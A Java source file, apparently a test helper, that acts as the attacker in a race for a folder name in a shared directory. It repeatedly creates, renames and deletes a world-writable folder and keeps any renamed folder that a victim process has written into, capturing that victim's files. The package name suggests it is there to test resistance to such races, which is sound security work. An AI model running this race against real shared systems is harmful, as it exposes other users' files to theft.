package qorv.testing;

import java.io.IOException;
import java.nio.file.DirectoryNotEmptyException;
import java.nio.file.Files;
import java.nio.file.Path;
import java.nio.file.Paths;
import java.nio.file.StandardCopyOption;
import java.nio.file.attribute.PosixFilePermissions;

/**
 * The attacker's side of a race for a folder's name in a shared folder: makes a folder of its own
 * (open to all) at NAME, renames it away and removes it, again and again, so that a JVM that
 * checks NAME and then uses it may find it missing, then another user's. A folder renamed away
 * that is not empty holds what the victim put in it: it is kept as NAME-caught-N. Prints
 * "racing" once started, then runs until STOP exists and prints "made N, caught M".
 * Usage: RenameRace NAME STOP
 */
public final class RenameRace {
    private RenameRace() {
    }

    public static void main(String[] args) throws Exception {
        Path name = Paths.get(args[0]);
        Path away = name.resolveSibling(name.getFileName() + "-away");
        Path stop = Paths.get(args[1]);
        long made = 0;
        long caught = 0;
        System.out.println("racing");
        System.out.flush();
        while (!Files.exists(stop)) {
            try {
                Files.createDirectory(name);
                Files.setPosixFilePermissions(name, PosixFilePermissions.fromString("rwxrwxrwx"));
                made++;
                Files.move(name, away, StandardCopyOption.ATOMIC_MOVE);
            } catch (IOException e) {
                continue;  // the victim's own folder holds the name: try again
            }
            try {
                Files.delete(away);
            } catch (DirectoryNotEmptyException e) {
                Files.move(away, name.resolveSibling(name.getFileName() + "-caught-" + ++caught));
            }
        }
        System.out.println("made " + made + ", caught " + caught);
    }
}
